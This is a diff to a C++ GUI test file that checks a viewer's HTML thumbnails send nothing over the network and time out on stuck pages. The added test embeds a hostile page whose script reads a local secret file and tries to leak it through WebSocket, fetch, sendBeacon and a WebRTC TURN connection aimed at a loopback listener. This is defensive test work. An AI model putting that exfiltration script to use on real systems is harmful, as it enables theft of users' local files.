@@ -10,12 +10,15 @@
 #include "lib/viewers/QVWebBrowser.h"
 #include "src/common/QVAppInf.h"
 #include "support/DragEvents.h"
+#include "support/LoopbackListener.h"
 #include "support/TestEnv.h"
 
 #include <QApplication>
 #include <QClipboard>
 #include <QDialog>
+#include <QDir>
 #include <QElapsedTimer>
+#include <QFileInfo>
 #include <QLabel>
 #include <QMimeData>
 #include <QSignalSpy>
@@ -23,6 +26,10 @@
 #include <QTimer>
 #include <QUrl>
 #include <QWebEnginePage>
+
+#include <fcntl.h>
+#include <sys/stat.h>
+#include <unistd.h>
 
 namespace {
 
@@ -167,15 +174,63 @@ TEST_F(MainViewGui, HtmlThumbnailsShowTheTopOfThePage) {
     EXPECT_EQ(qobject_cast<zy::TQVWebBrowser *>(w), nullptr);
 }
 
+// A page is drawn as soon as it is listed, a received one too: drawing it
+// sends nothing anywhere, by any kind of request, and it still shows its own
+// picture.
+TEST_F(MainViewGui, AnHtmlThumbnailSendsNothingOut) {
+  zytest::LoopbackListener listener;
+  ASSERT_TRUE(listener.Listening());
+  Picture("blue.png", 10, 10, Qt::blue);
+  const QString secret = File("secret.txt", "SECRET-key");
+  const QString page = File(
+      "thief.html",
+      QStringLiteral(
+          "<html><head><link rel='stylesheet' href='HTTP/style.css'>"
+          "<link rel='preconnect' href='HTTP'><link rel='prefetch' href='HTTP/prefetch'></head>"
+          "<body style='margin:0'><img src='blue.png' style='display:block;width:800px;"
+          "height:800px'><img src='HTTP/remote.png'><iframe src='HTTP/frame.html'></iframe>"
+          "<script>"
+          "var x = new XMLHttpRequest(); x.open('GET', 'SECRETURL');"
+          "x.onload = function() {"
+          "  new WebSocket('WS/leak?' + encodeURIComponent(x.responseText)); };"
+          "x.send(); new WebSocket('WS/plain'); fetch('HTTP/fetch');"
+          "navigator.sendBeacon('HTTP/beacon', 'b');"
+          // Peer connections pass by the engine's request interceptor.
+          "var peer = new RTCPeerConnection({iceServers: [{urls: 'TURN?transport=tcp',"
+          "  username: 'SECRET', credential: 'x'}]});"
+          "peer.createDataChannel('d');"
+          "peer.createOffer().then(function(o) { peer.setLocalDescription(o); });"
+          "</script></body></html>")
+          .replace("SECRETURL", QUrl::fromLocalFile(secret).toString())
+          .replace("WS", listener.Address("ws"))
+          .replace("HTTP", listener.Address())
+          .replace("TURN", listener.Address("turn").remove("//"))
+          .toUtf8());
+  QImage one, two;
+  ASSERT_TRUE(MakeHtmlThumbnail(one, two, page));
+  EXPECT_EQ(two.size(), QSize(100, 100));
+  EXPECT_EQ(two.pixelColor(50, 50), QColor(Qt::blue));
+  QTest::qWait(500);
+  EXPECT_EQ(listener.Connections(), 0)
+      << listener.Received().toPercentEncoding(" /?:\r\n").toStdString();
+}
+
 TEST_F(MainViewGui, AnHtmlThumbnailIsGivenUpWhenItsPageDoesNotLoadInTime) {
+  // The page's picture is a pipe nobody writes to: its load never ends.
   const QString stuck =
-      File("stuck.html", "<html><body><p>x</p><script>for (;;) {}</script></body></html>");
+      File("stuck.html", "<html><body><p>x</p><img src='pipe.png'></body></html>");
+  const QByteArray pipe = QFileInfo(stuck).dir().filePath("pipe.png").toLocal8Bit();
+  ASSERT_EQ(::mkfifo(pipe.constData(), 0600), 0);
   QImage one, two;
   QElapsedTimer clock;
   clock.start();
   EXPECT_FALSE(MakeHtmlThumbnail(one, two, stuck, 2000));
   EXPECT_LT(clock.elapsed(), 8000);
   EXPECT_TRUE(two.isNull());
+  // Lets the engine's reader go.
+  const int writer = ::open(pipe.constData(), O_WRONLY | O_NONBLOCK);
+  if (writer >= 0)
+    ::close(writer);
 }
 
 } // namespace
